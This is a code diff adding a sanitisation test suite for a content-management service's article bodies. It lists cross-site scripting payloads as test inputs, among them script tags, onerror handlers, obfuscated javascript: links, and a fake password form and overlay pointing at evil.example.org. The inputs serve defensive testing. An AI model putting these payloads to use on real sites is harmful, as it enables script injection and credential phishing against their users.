@@ -2,7 +2,7 @@ import { beforeAll, describe, expect, it } from 'vitest'
 import { readerArticleOf, type CatalogueArticle, type CatalogueModel } from '../../wire/catalogue-file'
 import type { ConsolePage } from '../../wire/console'
 import type { ArticleRow, PromotionDraft } from '../../wire/console-catalogue'
-import type { ServiceReply } from '../../wire'
+import type { ArticleReply, ServiceReply } from '../../wire'
 import { getReply } from '../testing/support'
 import { signedInConsole } from '../testing/console'
 
@@ -74,6 +74,62 @@ describe('an article', () => {
     const { ret, msg, ...answered } = await getReply(desk.app, `/main/content.shtml?id=${id}`)
     expect({ ret, msg }).toEqual({ ret: 0, msg: '' })
     expect(answered).toEqual(readerArticleOf(record))
+  })
+})
+
+const FOREIGN = 'rel="noopener noreferrer nofollow" target="_blank"'
+
+describe('an article saved with hostile markup', () => {
+  let articleId: number
+  beforeAll(async () => {
+    const [row] = (await get<ConsolePage<ArticleRow>>('/articles?pageSize=10&state=published')).rows
+    articleId = row.id
+  })
+
+  it.each([
+    ['a script', '<script>alert(1)</script><p>正文</p>', '<p>正文</p>'],
+    [
+      'an event handler',
+      '<img src="/media/article/1-1-1280w" onerror="alert(1)">',
+      '<img src="/media/article/1-1-1280w" />',
+    ],
+    ['a script address', '<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
+    ['a script address in entities', '<a href="JaVaScRiPt&colon;alert(1)">点我</a>', '<a>点我</a>'],
+    ['a frame', '<iframe src="https://evil.example.org/"></iframe><p>尾</p>', '<p>尾</p>'],
+    ['a style sheet', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
+    ['a form', '<form action="https://evil.example.org/"><input name="password"><button>登录</button></form>', '登录'],
+    [
+      'a full-screen overlay',
+      '<div style="position:fixed;z-index:9999;top:0;left:0;width:100%;height:100%">请重新登录</div>',
+      '<div style="width:100%;height:100%">请重新登录</div>',
+    ],
+    [
+      'a style that loads a picture',
+      '<p style="background-image:url(https://evil.example.org/x.png);color:#f00">x</p>',
+      '<p style="color:#f00">x</p>',
+    ],
+    ['a style that computes', '<span style="width:expression(alert(1))">x</span>', '<span>x</span>'],
+    [
+      'a link to another site',
+      '<a href="https://evil.example.org/login">登录</a>',
+      `<a href="https://evil.example.org/login" ${FOREIGN}>登录</a>`,
+    ],
+    [
+      'a link to another site that asks for its opener',
+      '<a href="//evil.example.org/" target="_self" rel="opener">x</a>',
+      `<a href="//evil.example.org/" ${FOREIGN}>x</a>`,
+    ],
+    [
+      'a link on the app itself',
+      '<a href="/rules/privacy.html" target="_top">隐私</a>',
+      '<a href="/rules/privacy.html">隐私</a>',
+    ],
+  ])('comes back from the article call without %s', async (_form, bodyHtml, clean) => {
+    const { id, ...record } = await get<CatalogueArticle>(`/articles/${articleId}`)
+    expect((await post(`/articles/${id}`, { ...record, bodyHtml })).statusCode).toBe(200)
+    const answered = await getReply<ArticleReply>(desk.app, `/main/content.shtml?id=${id}`)
+    expect(answered.articlecontent).toBe(clean)
+    expect((await get<CatalogueArticle>(`/articles/${id}`)).bodyHtml).toBe(clean)
   })
 })
 
